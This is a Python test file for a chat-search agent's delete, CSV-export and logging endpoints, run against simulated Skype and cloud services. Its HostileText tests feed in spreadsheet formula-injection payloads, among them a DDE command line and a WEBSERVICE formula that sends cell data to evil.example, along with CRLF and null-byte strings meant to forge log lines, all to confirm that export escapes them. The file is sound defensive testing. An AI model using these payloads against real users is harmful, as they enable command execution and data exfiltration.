"""Answers that tell the truth, end to end with skype-sim and nimbo-sim: a delete before the first
copy for search works on the client's database and the cloud; a delete that cannot run is refused
with the client untouched; a CSV export starts no cell with a formula; what a request holds cannot
forge a line of the log."""
import csv
import io
import os
import unittest

from agenthelpers import wait_for
from test_cloud import TIMINGS, account
from test_nimbo_sim import Sim
from test_writes import WithClient

FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")


class WithClientChat(WithClient):
    timings = TIMINGS

    def setUp(self):
        super().setUp()
        self.chat = self.home.sim("chats").splitlines()[0].split("\t")[0]

    def live_messages(self):
        """GUID -> time of every message in the client's database."""
        return {line.split("\t")[0]: int(line.split("\t")[1])
                for line in self.home.sim("messages", "alice").splitlines()}

    def delete(self, request):
        return self.agent.post_json("/skype/message/delete.json", request, timeout=90)


class DeleteBeforeTheFirstCopy(WithClientChat):
    def setUp(self):
        super().setUp()
        self.nimbo = Sim(accounts=[account(["alice"])])
        self.addCleanup(self.nimbo.stop)
        credentials = {"nimboHost": "127.0.0.1", "nimboPort": self.nimbo.port,
                       "agentId": "agent-1", "accessToken": "token-of-alice", "apiKey": "key-1",
                       "apiSecret": "secret-of-alice", "nimboId": "N-1"}
        status, _, body = self.agent.post_json("/nimbo/credentials.json", credentials)
        self.assertEqual(status, 200, body)

    def cloud_urls(self):
        return {item["url"] for item in self.nimbo.sim_get("items")}

    def test_deletes_answer_200_and_reach_the_client_and_the_cloud(self):
        self.assertFalse(os.path.exists(os.path.join(self.home.agent_folder, "cache", "alice")))
        # Received while signed in: each goes to the cloud although there is no cache yet.
        guids = [self.home.sim("receive", self.chat, "bob", "to delete %d" % i).strip()
                 for i in range(3)]
        self.assertTrue(wait_for(lambda: set(guids) <= self.cloud_urls(), 20))

        status, _, body = self.delete({"skypeId": "alice", "guidList": [guids[0][1:].upper()]})
        self.assertEqual((status, body), (200, b""))
        self.assertNotIn(guids[0], self.live_messages())
        self.assertNotIn(guids[0], self.cloud_urls())
        lines = self.home.log_lines()
        self.assertEqual(lines.count("Deleting from live"), 1)
        self.assertNotIn("Messages were not deleted", "\n".join(lines))

        # A range: which messages lie in it is read from the client's database.
        stamps = {g: t for g, t in self.live_messages().items() if g in guids[1:]}
        self.assertEqual(len(stamps), 2)
        status, _, body = self.delete({"skypeId": "alice", "afterDate": min(stamps.values()) - 1,
                                       "beforeDate": max(stamps.values()) + 1})
        self.assertEqual((status, body), (200, b""))
        self.assertFalse(set(guids) & set(self.live_messages()))
        self.assertFalse(set(guids) & self.cloud_urls())
        self.assertEqual(self.home.log_lines().count("Deleting from live"), 2)


class RefusedDeletes(WithClientChat):
    def test_a_delete_that_cannot_run_leaves_the_client_untouched(self):
        pid = self.client_pid()
        before = self.live_messages()
        cases = [
            ({"skypeId": "alice", "afterDate": -5}, 400),
            ({"skypeId": "alice", "afterDateStr": "1969/12/31 23:59:59"}, 400),
            ({"skypeId": "alice", "afterDate": 0, "beforeDate": 0}, 400),
            ({"skypeId": "alice"}, 400),
            ({"skypeId": "alice", "guidList": "AB01", "afterDate": 5}, 400),
            ({"skypeId": "nobody", "guidList": ["AB01"]}, 404),
        ]
        for request, expected in cases:
            status, _, body = self.delete(request)
            self.assertEqual(status, expected, (request, body))
            self.assertNotIn(b"/", body, request)
        self.assertEqual(self.client_pid(), pid)
        self.assertTrue(self.attached())
        self.assertEqual(self.live_messages(), before)
        lines = self.home.log_lines()
        self.assertNotIn("SkypeController.Stop", lines)
        self.assertNotIn("Deleting from live", lines)


class HostileText(WithClientChat):
    def test_no_csv_cell_starts_a_formula_and_the_other_formats_keep_the_text(self):
        self.home.sim("contact", "mallory", "=HYPERLINK(\"http://evil.example/\",\"open\")")
        hostile = ["=1+2", "+cmd|' /C calc'!A0", "-2+3", "@SUM(A1:A9)", "\tindented",
                   "=WEBSERVICE(\"http://evil.example/?\"&A1)"]
        for text in hostile:
            self.home.sim("receive", self.chat, "mallory", text)
        self.assertEqual(self.agent.get("/prepare")[0], 200)
        self.assertTrue(wait_for(lambda: "Prepared" in self.home.log_lines(), 60))

        request = {"skypeId": "alice", "query": "from:mallory"}
        status, _, body = self.agent.post_json("/skype/message/export",
                                               {**request, "format": "csv"})
        self.assertEqual(status, 200, body)
        rows = list(csv.reader(io.StringIO(body.decode("utf-8"), newline="")))
        self.assertEqual(rows[0], ["time", "chat", "author", "authorName", "text", "url"])
        self.assertEqual(len(rows), len(hostile) + 1)
        for row in rows:
            for cell in row:
                self.assertFalse(cell.startswith(FORMULA_STARTS), row)
        self.assertEqual({row[4] for row in rows[1:]}, {"'" + text for text in hostile})
        self.assertEqual({row[3] for row in rows[1:]},
                         {"'=HYPERLINK(\"http://evil.example/\",\"open\")"})

        status, _, text = self.agent.post_json("/skype/message/export",
                                               {**request, "format": "txt"})
        self.assertEqual(status, 200, text)
        for line in hostile:
            self.assertIn(": " + line, text.decode("utf-8"))

    def test_a_request_cannot_forge_a_line_of_the_log(self):
        status, _, _ = self.agent.get("/info%01%7F")
        self.assertEqual(status, 400)
        status, _, _ = self.agent.post_json("/skype/message/search.json",
                                            {"query": "x\r\nDeleted messages.\r\n\u0000"})
        self.assertEqual(status, 500)  # no copy for search yet
        raw = self.home.read("PlovikChatSearch", "sync.log", mode="rb")
        self.assertNotIn(b"\x00", raw)
        lines = self.home.log_lines()
        self.assertIn("HTTP request /info\\x01\\x7f", lines)
        self.assertIn("Search query: x\\r\\nDeleted messages.\\r\\n\\x00", lines)
        self.assertNotIn("Deleted messages.", lines)
        view = self.agent.get("/log")[2].split(b"<br />")
        self.assertIn(b"Search query: x\\r\\nDeleted messages.\\r\\n\\x00", view)
        self.assertNotIn(b"Deleted messages.", view)


if __name__ == "__main__":
    unittest.main()
